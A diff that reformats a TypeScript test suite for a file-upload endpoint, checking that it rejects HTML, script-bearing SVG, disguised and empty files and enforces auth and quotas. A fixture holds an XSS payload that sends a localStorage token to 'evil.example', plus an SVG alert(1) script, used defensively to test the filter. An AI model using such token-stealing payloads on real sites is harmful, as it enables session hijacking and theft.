@@ -24,15 +24,25 @@ const text = (s: string) => new TextEncoder().encode(s);
 const JPEG = Uint8Array.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 0x01, 0xff, 0xd9]);
 const PAGE = "<html><script>fetch('//evil.example/?t='+localStorage.getItem('qb.token'))</script></html>";
 
-const upload = (name: string, contentType: string, bytes: Uint8Array, headers: Record<string, string> = { "access-token": standin.tokenFor("tenant", 101) }) =>
-  standin.handle({ method: "POST", path: "/api/attachment/upload", headers, file: { name, contentType, bytes } });
+const upload = (
+  name: string,
+  contentType: string,
+  bytes: Uint8Array,
+  headers: Record<string, string> = { "access-token": standin.tokenFor("tenant", 101) },
+) => standin.handle({ method: "POST", path: "/api/attachment/upload", headers, file: { name, contentType, bytes } });
 
 const served = (path: string) => standin.handle({ method: "GET", path: `/attachment/${path}`, headers: {} });
 
 describe("what the store refuses", () => {
   it.each([
     ["an HTML page", "page.html", "text/html", text(PAGE), "不支持的文件类型"],
-    ["an SVG picture with a script", "logo.svg", "image/svg+xml", text('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), "不支持的文件类型"],
+    [
+      "an SVG picture with a script",
+      "logo.svg",
+      "image/svg+xml",
+      text('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'),
+      "不支持的文件类型",
+    ],
     ["an HTML page named as a photo", "photo.jpg", "image/jpeg", text(PAGE), "不支持的文件类型"],
     ["an empty file", "empty.png", "image/png", new Uint8Array(0), "文件内容为空"],
   ])("%s", (_case, name, type, bytes, message) => {
@@ -85,9 +95,15 @@ describe("what the store serves", () => {
 });
 
 describe("who may store a file", () => {
-  const envelope = (headers: Record<string, string>) => JSON.parse(String(upload("photo.jpg", "image/jpeg", JPEG, headers).body)) as { code: number; message?: string };
+  const envelope = (headers: Record<string, string>) =>
+    JSON.parse(String(upload("photo.jpg", "image/jpeg", JPEG, headers).body)) as { code: number; message?: string };
   const chatSession = (account = "t101") => {
-    const reply = standin.handle({ method: "POST", path: "/chat/login", headers: {}, body: JSON.stringify({ account, password: chatPassword() }) });
+    const reply = standin.handle({
+      method: "POST",
+      path: "/chat/login",
+      headers: {},
+      body: JSON.stringify({ account, password: chatPassword() }),
+    });
     return (JSON.parse(String(reply.body)) as { data: { session: string } }).data.session;
   };
 
@@ -128,7 +144,8 @@ describe("who may store a file", () => {
     const pdf = new Uint8Array(MAX_UPLOAD_BYTES - 1024);
     pdf.set(text("%PDF-1.7\n"));
     const fits = Math.floor(UPLOAD_QUOTA.bytes / pdf.length);
-    for (let i = 0; i < fits; i++) expect(JSON.parse(String(upload("a.pdf", "application/pdf", pdf, tenant).body))).toMatchObject({ code: 200 });
+    for (let i = 0; i < fits; i++)
+      expect(JSON.parse(String(upload("a.pdf", "application/pdf", pdf, tenant).body))).toMatchObject({ code: 200 });
     expect(JSON.parse(String(upload("a.pdf", "application/pdf", pdf, tenant).body))).toEqual({ code: 400, message: "上传文件已达上限" });
   });
 });
